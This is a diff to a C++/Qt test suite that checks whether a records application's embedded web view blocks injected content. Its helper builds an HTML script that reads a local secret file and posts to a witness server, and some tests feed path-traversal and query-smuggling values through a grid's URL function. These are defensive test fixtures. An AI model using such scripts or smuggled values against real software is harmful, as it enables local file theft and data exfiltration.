@@ -1,6 +1,7 @@
 // What a record's content can reach, in the running demo: a "Fiche web" page shows with
-// nothing fetched from the network, and the client's buttons send what the address needs
-// and nothing more (the town encoded for "Plan", a database's server and base only).
+// nothing fetched from the network, and the client's buttons and the grid's URL function send
+// what the address needs and nothing more (the town encoded for "Plan", a database's server
+// and base only); a local page a row's values name is a record page.
 #include "app/frmMain.h"
 #include "controls/navigateur/frmWeb.h"
 #include "core/Codec.h"
@@ -108,7 +109,28 @@ protected:
             if (t.FlexGrid->TextMatrix(r, t.G_Table->ListeAttribut.Item(champ)->indice) == valeur) return r;
         return -1;
     }
+    // A script that would read a file outside the application folder (it holds "SECRET-LOCAL")
+    // into the page's title, then call the server.
+    QString ScriptFuite() {
+        QFile f(ailleurs.path() + "/secret.txt");
+        EXPECT_TRUE(f.open(QIODevice::WriteOnly));
+        f.write("SECRET-LOCAL");
+        return "<script>document.title='PWNED';try{var x=new XMLHttpRequest();x.open('GET','" +
+               QUrl::fromLocalFile(f.fileName()).toString() +
+               "',false);x.send();document.title=x.responseText;}catch(e){}fetch('" + temoin.Adresse() +
+               "fuite',{method:'POST',mode:'no-cors'});</script>";
+    }
+    // "Clients" opened, then the row of that client clicked; its grid.
+    static ControlTableur* ChoisitClient(frmMain& f, const QString& client) {
+        if (!EssaiAppli::OuvreTable(f, "Clients")) return nullptr;
+        ControlTableur& grille = *f.ControlTableur1;
+        const int r = Ligne(grille, "Nom", client);
+        if (r < 0) return nullptr;
+        Ecran::CliqueCellule(*grille.FlexGrid, r, EssaiAppli::PremiereColonneVisible(*grille.FlexGrid));
+        return &grille;
+    }
     ServeurTemoin temoin;
+    QTemporaryDir ailleurs;
 };
 
 // A new "Fiche web" page, made from a template that names the network everywhere a page
@@ -264,17 +286,7 @@ TEST_F(PagesFichesDemo, AValueInTheAddressStaysInItsPlace) {
 // the document's kind, and the document shows as a record page, where nothing runs, nothing is
 // read beyond the application folder and the server hears nothing.
 TEST_F(PagesFichesDemo, DocumentsOfEveryKindMadeFromARecordRunNothingAndReachNothing) {
-    QTemporaryDir ailleurs;
-    const QString secret = ailleurs.path() + "/secret.txt";
-    {
-        QFile f(secret);
-        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
-        f.write("SECRET-LOCAL");
-    }
-    const QString script = "<script>document.title='PWNED';try{var x=new XMLHttpRequest();x.open('GET','" +
-                           QUrl::fromLocalFile(secret).toString() +
-                           "',false);x.send();document.title=x.responseText;}catch(e){}fetch('" + temoin.Adresse() +
-                           "fuite',{method:'POST',mode:'no-cors'});</script>";
+    const QString script = ScriptFuite();
     // Each kind takes its value from a hidden field of its own, closing the element it stands in.
     struct Cas {
         QString extension, champ, modele, valeur, ecrit;
@@ -361,6 +373,68 @@ TEST_F(PagesFichesDemo, DocumentsOfEveryKindMadeFromARecordRunNothingAndReachNot
         EXPECT_FALSE(vus[i].titre.contains("SECRET") || vus[i].texte.contains("SECRET")) << c.extension.toStdString();
     }
     EXPECT_TRUE(recues.isEmpty()) << recues.join(' ').toStdString();
+    EXPECT_TRUE(Repondeur().appels.isEmpty()) << Repondeur().Textes().join('|').toStdString();
+}
+
+// The grid's URL function on a local page named by the client's town: a town that leads to a
+// record's own page, whose script would read a file outside the application folder and call a
+// server, shows that page as a record page, where nothing runs and the server hears nothing.
+TEST_F(PagesFichesDemo, AGridPageNamedByARowShowsAsARecordPage) {
+    appli.Ecrit("Donnees/Documents/D0001271.htm", ("<html><head><title>Boulangerie Lemaire</title></head><body><h1>Fiche "
+                                                   "Lemaire</h1>" + ScriptFuite() + "</body></html>")
+                                                      .toUtf8());
+    Remplace("BD2.bd2", "FONCTION\tAUTRE\tAide\tURL|Aide\\clients.htm\r\n",
+             "FONCTION\tAUTRE\tAide\tURL|Aide\\clients.htm\r\nFONCTION\tAUTRE\tPage de la ville\tURL|Aide\\[Ville].htm\r\n");
+    Remplace("Donnees/Clients.txt", "\t69003\tLyon\t", "\t69003\t..\\Donnees\\Documents\\D0001271\t");
+    bool fiche = false;
+    QString titre, texte;
+    QStringList recues{"-"};
+    ASSERT_EQ(LanceSansConnexion([&](frmMain& f) {
+                  ControlTableur* grille = ChoisitClient(f, "Boulangerie Lemaire");
+                  ASSERT_TRUE(grille);
+                  QuandModale<frmHTML>(&f, [&](frmHTML& h) {
+                      Navigateur& n = *h.Page->WebBrowser;
+                      fiche = n.EstModeFiche();
+                      texte = TexteAffiche(n);
+                      // Time for a script to do what it would.
+                      QTest::qWait(1000);
+                      titre = n.Titre();
+                      h.close();
+                  });
+                  EssaiAppli::CliqueFonction(*grille, "URL|Aide\\[Ville].htm");
+                  recues = RequetesPuisTemoin();
+              }),
+              0);
+    EXPECT_TRUE(fiche);
+    EXPECT_TRUE(texte.contains("Fiche Lemaire")) << texte.toStdString();
+    EXPECT_EQ(titre, "Boulangerie Lemaire");
+    EXPECT_TRUE(recues.isEmpty()) << recues.join(' ').toStdString();
+    EXPECT_TRUE(Repondeur().appels.isEmpty()) << Repondeur().Textes().join('|').toStdString();
+}
+
+// The grid's URL function on a web address that takes the town in its path and its query:
+// whatever the town holds, it stays one path segment and one query value.
+TEST_F(PagesFichesDemo, AValueBeforeTheQueryOfTheGridsAddressStaysOneSegment) {
+    Remplace("BD2.bd2", "FONCTION\tAUTRE\tAide\tURL|Aide\\clients.htm\r\n",
+             "FONCTION\tAUTRE\tAide\tURL|Aide\\clients.htm\r\nFONCTION\tAUTRE\tPlan\tURL|" + temoin.Adresse() +
+                 "g/[Ville]/p?v=[Ville]\r\n");
+    Remplace("Donnees/Clients.txt", "\t69003\tLyon\t", "\t69003\tx?a=b&query=evil#\t");
+    QStringList requetes;
+    ASSERT_EQ(LanceSansConnexion([&](frmMain& f) {
+                  ControlTableur* grille = ChoisitClient(f, "Boulangerie Lemaire");
+                  ASSERT_TRUE(grille);
+                  QuandModale<frmHTML>(&f, [&](frmHTML& h) {
+                      QElapsedTimer t;
+                      t.start();
+                      while (requetes.isEmpty() && t.elapsed() < 20000) requetes = temoin.Requetes().filter("/g/");
+                      h.close();
+                  });
+                  EssaiAppli::CliqueFonction(*grille, "URL|" + temoin.Adresse() + "g/[Ville]/p?v=[Ville]");
+              }),
+              0);
+    ASSERT_EQ(requetes.size(), 1) << requetes.join('\n').toStdString();
+    EXPECT_TRUE(requetes[0].startsWith("GET /g/x%3Fa%3Db%26query%3Devil%23/p?v=x%3Fa%3Db%26query%3Devil%23&HR="))
+        << requetes[0].toStdString();
     EXPECT_TRUE(Repondeur().appels.isEmpty()) << Repondeur().Textes().join('|').toStdString();
 }
 
